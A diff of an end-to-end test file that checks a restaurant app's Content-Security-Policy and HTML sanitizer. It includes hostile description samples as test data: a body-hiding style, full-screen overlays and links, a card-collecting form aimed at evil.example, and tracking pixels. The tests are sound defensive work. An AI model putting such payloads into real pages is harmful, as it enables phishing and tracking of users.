@@ -7,8 +7,7 @@ import { createServer, type Server } from 'node:http';
 import { devices, type Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { startEnvironment, type TestEnvironment } from './support/app';
-import { HomePage } from './pages/home';
-import { RestaurantPage } from './pages/restaurant';
+import { openFirstPremium } from './pages/restaurant';
 
 // A phone's screen; the agent stays the desktop one, as a phone's agent makes the app
 // wait for its host shell's "deviceready", which a plain browser never sends.
@@ -46,6 +45,29 @@ async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
   return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
 }
 
+/** A description with what a hostile owner could type: a style that hides or covers the page, a tracking pixel, a form. */
+function hostileDescription(pixel: string): string {
+  return [
+    '<p>A <b>cosy</b> chalet.</p>',
+    '<style>body { display: none !important }</style>',
+    '<p style="position:fixed;inset:0;z-index:99999;background:red">covering the page</p>',
+    `<a href="https://evil.example/" style="position:fixed;inset:0;z-index:99999">a full-screen link</a>`,
+    `<img src="${pixel}?from=img">`,
+    `<p style="background:url(${pixel}?from=style)">styled</p>`,
+    '<form action="https://evil.example/"><input name="card"><button>Pay</button></form>',
+  ].join('');
+}
+
+/** Every restaurant the content server sends carries this description. */
+async function giveEveryRestaurant(page: Page, description: string): Promise<void> {
+  await page.route('**/index.php?*', async (route) => {
+    const answer = await route.fetch();
+    const list = (await answer.json()) as Record<string, unknown>[] | Record<string, unknown>;
+    const change = (r: Record<string, unknown>) => ({ ...r, description });
+    await route.fulfill({ response: answer, json: Array.isArray(list) ? list.map(change) : change(list) });
+  });
+}
+
 describe('the app under its Content-Security-Policy', () => {
   it('opens Home and a restaurant page with no violation of its own', async () => {
     const { page } = await env.open(PHONE);
@@ -55,12 +77,7 @@ describe('the app under its Content-Security-Policy', () => {
       'content-security-policy'
     ];
     expect(policy).toContain("frame-ancestors 'none'");
-    const home = new HomePage(page);
-    await expect.poll(() => home.premiumRows().count()).toBeGreaterThan(0);
-    const name = await home.rowTitle(home.premiumRows().first());
-    await home.premiumRows().first().click();
-    const restaurant = new RestaurantPage(page);
-    await expect.poll(() => restaurant.shell.title().innerText()).toBe(name);
+    const { restaurant } = await openFirstPremium(page);
     await expect.poll(() => restaurant.root().locator('.description-text').innerText()).not.toBe('');
     // The pictures of the content server load.
     await expect
@@ -79,28 +96,13 @@ describe('the app under its Content-Security-Policy', () => {
     const { page } = await env.open(PHONE);
     const violations = await watchViolations(page);
     const pixel = `${trackerUrl}/pixel.gif`;
-    const description = [
-      '<p>A <b>cosy</b> chalet.</p>',
-      '<style>body { display: none !important }</style>',
-      '<p style="position:fixed;inset:0;z-index:99999;background:red">covering the page</p>',
-      `<a href="https://evil.example/" style="position:fixed;inset:0;z-index:99999">a full-screen link</a>`,
-      `<img src="${pixel}?from=img">`,
-      `<p style="background:url(${pixel}?from=style)">styled</p>`,
-      '<form action="https://evil.example/"><input name="card"><button>Pay</button></form>',
-    ].join('');
-    await page.route('**/index.php?*', async (route) => {
-      const answer = await route.fetch();
-      const list = (await answer.json()) as Record<string, unknown>[] | Record<string, unknown>;
-      const change = (r: Record<string, unknown>) => ({ ...r, description });
-      await route.fulfill({ response: answer, json: Array.isArray(list) ? list.map(change) : change(list) });
-    });
+    await giveEveryRestaurant(page, hostileDescription(pixel));
     await page.reload();
-    const home = new HomePage(page);
-    await expect.poll(() => home.premiumRows().count()).toBeGreaterThan(0);
-    await home.premiumRows().first().click();
-    const restaurant = new RestaurantPage(page);
+    const { restaurant } = await openFirstPremium(page);
     const text = restaurant.root().locator('.description-text');
-    await expect.poll(() => text.innerText()).toContain('A cosy chalet.');
+    // Its rich text once the sanitizer has come (plain text until then).
+    await expect.poll(() => text.locator('b').count()).toBe(1);
+    expect(await text.innerText()).toContain('A cosy chalet.');
     expect(await text.locator('b').innerText()).toBe('cosy');
     expect(await text.locator('style, img, form, input, button, [style]').count()).toBe(0);
     expect(await text.locator('a').getAttribute('href')).toBe('https://evil.example/');
@@ -131,5 +133,36 @@ describe('the app under its Content-Security-Policy', () => {
       .toEqual([`img-src ${pixel}?from=document`, 'style-src-elem inline']);
     expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
     expect(trackerHits).toEqual([]);
+  });
+
+  it('opens the page before the sanitizer has come, with the description as plain text, then its rich text', async () => {
+    const { page } = await env.open(PHONE);
+    const violations = await watchViolations(page);
+    const pixel = `${trackerUrl}/pixel.gif`;
+    await giveEveryRestaurant(page, hostileDescription(pixel));
+    let release: () => void = () => {};
+    const held = new Promise<void>((resolve) => (release = resolve));
+    await page.route(/\/assets\/purify[^/]*\.js$/, async (route) => {
+      await held;
+      await route.continue();
+    });
+    try {
+      await page.reload();
+      const { restaurant } = await openFirstPremium(page);
+      const text = restaurant.root().locator('.description-text');
+      // Text only: no element of the description, not even its harmless ones.
+      expect(await text.innerText()).toContain('A cosy chalet.');
+      expect(await text.innerText()).toContain('covering the page');
+      expect(await text.innerText()).not.toContain('display: none');
+      expect(await text.locator('*').count()).toBe(0);
+      release();
+      await expect.poll(() => text.locator('b').count()).toBe(1);
+      expect(await text.locator('style, img, form, input, button, [style]').count()).toBe(0);
+      expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
+      expect((await violations()).filter((v) => !v.startsWith('style-src-elem inline'))).toEqual([]);
+      expect(trackerHits).toEqual([]);
+    } finally {
+      release();
+    }
   });
 });
